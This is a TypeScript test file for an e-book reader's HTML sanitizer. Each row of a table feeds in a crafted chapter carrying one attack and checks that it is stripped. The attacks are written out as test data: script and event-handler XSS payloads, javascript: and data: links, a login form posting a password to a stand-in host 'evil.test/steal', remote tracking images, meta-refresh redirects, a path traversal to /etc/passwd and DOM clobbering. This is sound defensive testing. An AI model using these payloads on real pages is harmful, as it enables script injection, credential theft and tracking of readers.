// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { buildEpub } from "../testing/build_epub";
import { openWholeEpub } from "../testing/open_whole_epub";
import { bookPictureAttribute } from "./book_images";
import { bookLinkAttribute, bookLinkTarget } from "./book_link";

// Each row is one chapter of a crafted book that tries one attack, and what may reach the page.
const attacks: [string, string, string][] = [
  ["a script", '<p>a<script>alert(1)</script>b</p><script src="x.js"></script>', "<p>ab</p>"],
  [
    "an event handler",
    '<p onclick="alert(1)">a<img src="../img/p.png" onerror="alert(1)" alt="p"/></p>',
    '<p>a<img alt="p" data-book-picture="OEBPS/img/p.png"></p>',
  ],
  [
    "a form",
    '<form action="https://evil.test/steal"><p>Login<input name="pw" autofocus="" onfocus="x()"/><button formaction="https://evil.test">go</button></p></form>',
    "<p>Logingo</p>",
  ],
  [
    "a frame",
    '<p>x<iframe src="https://evil.test/"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e"/></p>',
    "<p>x</p>",
  ],
  ["srcdoc", '<p>y<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe></p>', "<p>y</p>"],
  [
    "a style element",
    "<style>body{display:none}</style><p>z<style>.bar{position:fixed}</style></p>",
    "<p>z</p>",
  ],
  [
    "url() in a style",
    '<p style="background:url(https://evil.test/t.png);position:fixed;top:0">s</p>',
    "<p>s</p>",
  ],
  [
    "a remote picture",
    '<p><img src="https://evil.test/track.png" alt="r"/><img src="../img/p.png" srcset="https://evil.test/2x.png 2x"/></p>',
    '<p><img alt="r"><img data-book-picture="OEBPS/img/p.png"></p>',
  ],
  [
    "a remote picture by a protocol-relative address",
    '<p><img src="//evil.test/x.png"/></p>',
    "<p><img></p>",
  ],
  ["a picture outside the archive", '<p><img src="../../../../etc/passwd"/></p>', "<p><img></p>"],
  [
    "id and name clobbering",
    '<p id="location">c<img name="cookie" src="../img/p.png"/><a name="body">n</a></p>',
    '<p id="book-12-location">c<img data-book-picture="OEBPS/img/p.png"><a>n</a></p>',
  ],
  [
    "a javascript: link",
    '<p><a href="javascript:alert(1)">j</a><a href="JaVaScRiPt&#x3a;alert(1)">k</a></p>',
    "<p><a>j</a><a>k</a></p>",
  ],
  [
    "a data: link",
    '<p><a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">d</a></p>',
    "<p><a>d</a></p>",
  ],
  ["a mail link", '<p><a href="mailto:a@b.test">m</a></p>', "<p><a>m</a></p>"],
  [
    "markup that loads or redirects",
    '<p>l<link rel="stylesheet" href="https://evil.test/s.css"/><meta http-equiv="refresh" content="0;url=https://evil.test"/><base href="https://evil.test/"/></p>',
    "<p>l</p>",
  ],
  [
    "SVG and MathML",
    '<p>v<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script></svg><math xmlns="http://www.w3.org/1998/Math/MathML"><mi>x</mi></math></p>',
    "<p>v</p>",
  ],
  [
    "media that loads",
    '<p>w<video src="https://evil.test/v.mp4" poster="https://evil.test/p.png"></video><audio src="https://evil.test/a.mp3"></audio></p>',
    "<p>w</p>",
  ],
];

// The paragraph a link into the book lands on is found only when it is followed.
const links: [string, string, string, number | undefined][] = [
  [
    "a link to another chapter",
    '<p><a href="a1.xhtml">next</a></p>',
    '<p><a data-book-link="OEBPS%2Ftext%2Fa1.xhtml#">next</a></p>',
    1,
  ],
  [
    "a link to a place in a chapter",
    '<p><a href="a1.xhtml#far" title="t">far</a></p>',
    '<p><a title="t" data-book-link="OEBPS%2Ftext%2Fa1.xhtml#far">far</a></p>',
    2,
  ],
  [
    "a link within the same chapter",
    '<p><a href="#here">here</a></p><p id="here">h</p>',
    '<p><a data-book-link="OEBPS%2Ftext%2Fa22.xhtml#here">here</a></p><p id="book-22-here">h</p>',
    24,
  ],
  [
    "a web link",
    '<p><a href=" https://example.test/page?q=1 ">web</a></p>',
    '<p><a data-web-href="https://example.test/page?q=1">web</a></p>',
    undefined,
  ],
  [
    "a link to a file the book lacks",
    '<p><a href="gone.xhtml">gone</a></p>',
    "<p><a>gone</a></p>",
    undefined,
  ],
];

/**
 * A chapter's index is its place here: 0 and 1 are link targets, the first table's rows start at 2
 * and the link rows at 20. Padding fills the gap: 17 rows take 2 to 18, so one pad takes 19.
 * Expected values hold these indexes, such as book-12-location for the row at position 10. With
 * more than 18 rows the padding is empty and the link chapters move past 20, so a22.xhtml and
 * book-22-here no longer match.
 */
const bodies = [
  "<p>Zero</p>",
  '<p>One</p><div><p id="far">Two</p></div>',
  ...attacks.map(([, body]) => body),
  ...Array.from({ length: 20 - 2 - attacks.length }, () => "<p>pad</p>"),
  ...links.map(([, body]) => body),
];
/**
 * Opened once, as the module loads, and shared by the tests up to the last, which builds its own.
 * Four bytes do for the picture, as the expected HTML names just its archive path. The chapters
 * lie in text/, so ../img/p.png resolves to OEBPS/img/p.png.
 */
const book = await openWholeEpub(
  buildEpub({
    chapters: bodies.map((body, index) => ({ path: `text/a${index}.xhtml`, body })),
    files: { "img/p.png": new Uint8Array([137, 80, 78, 71]) },
  }),
);

/**
 * Joins the whole chapter, so a stray paragraph beside the expected one fails the comparison too.
 * Offsets are added to startIndex because paragraphs are numbered through the book: chapter 1
 * holds 1 and 2, so chapter 2 starts at 3.
 */
function chapterHtml(chapterIndex: number): string {
  const chapter = book.chapters[chapterIndex];
  if (!chapter) throw new Error(`No chapter ${chapterIndex}`);
  return Array.from({ length: chapter.paragraphCount }, (_, offset) =>
    book.paragraphHtml(chapter.startIndex + offset),
  ).join("");
}

describe("BookSanitizer", () => {
  it.each(attacks.map((row, index) => [...row, index + 2] as const))(
    "lets nothing of %s reach the page",
    (_, __, expected, chapterIndex) => {
      // Compared as exact text, so the order of attributes counts: the reader's own attribute
      // comes last, as it is set after the book's have been dealt with, for example alt before
      // data-book-picture.
      expect(chapterHtml(chapterIndex)).toBe(expected);
    },
  );

  it.each(links.map((row, index) => [...row, 20 + index] as const))(
    "turns %s into a target the view handles",
    (_, __, expected, paragraph, chapterIndex) => {
      expect(chapterHtml(chapterIndex)).toBe(expected);
      const page = document.createElement("div");
      // The expected HTML can be parsed in place of the real one, as the comparison above has just
      // proved them equal.
      page.innerHTML = expected;
      // An anchor with a web address or with nothing has no link attribute: getAttribute gives
      // null, the target is undefined, and so is the row's paragraph.
      const target = bookLinkTarget(page.querySelector("a")?.getAttribute(bookLinkAttribute) ?? null);
      // For the link to #here, chapters 0 to 21 hold 23 paragraphs, numbered 0 to 22, because
      // chapter 1 has two. Chapter 22 then holds 23 and 24, and the target is 24.
      expect(target && book.linkTarget(target.path, target.fragment)).toBe(paragraph);
    },
  );

  it("keeps of every picture only its path in the book, and every id prefixed", () => {
    const page = document.createElement("div");
    page.innerHTML = book.chapters.map((chapter) => chapterHtml(chapter.index)).join("");
    const attributes = [...page.querySelectorAll("*")].flatMap((element) => [...element.attributes]);
    // Set equality works both ways: an unexpected name fails, and so does a listed one that occurs
    // nowhere. The checks below therefore have ids and pictures to look at; every() would be true
    // for an empty list.
    expect(new Set(attributes.map((attribute) => attribute.name))).toEqual(
      new Set(["alt", "id", "title", bookPictureAttribute, "data-book-link", "data-web-href"]),
    );
    expect(attributes.filter((a) => a.name === "id").every((a) => a.value.startsWith("book-"))).toBe(true);
    const pictures = attributes.filter((a) => a.name === bookPictureAttribute);
    expect(pictures.every((a) => a.value === "OEBPS/img/p.png")).toBe(true);
  });

  it("keeps the plain attributes of text, tables and lists", async () => {
    // These values are no addresses, and the sanitizer's address pattern matches nothing; they
    // survive because the config lists their attributes as exempt from it. The shared book has
    // none of them, so they need a book of their own.
    const body =
      '<p lang="he" dir="rtl">a</p><table><tr><td colspan="2" rowspan="3">b</td></tr></table><ol start="4"><li>c</li></ol>';
    const local = await openWholeEpub(buildEpub({ chapters: [{ path: "a.xhtml", body }] }));
    const html = Array.from({ length: local.paragraphCount }, (_, index) => local.paragraphHtml(index)).join(
      "",
    );
    expect(html).toContain('<p lang="he" dir="rtl">a</p>');
    expect(html).toContain('<td colspan="2" rowspan="3">b</td>');
    expect(html).toContain('<ol start="4">');
  });
});
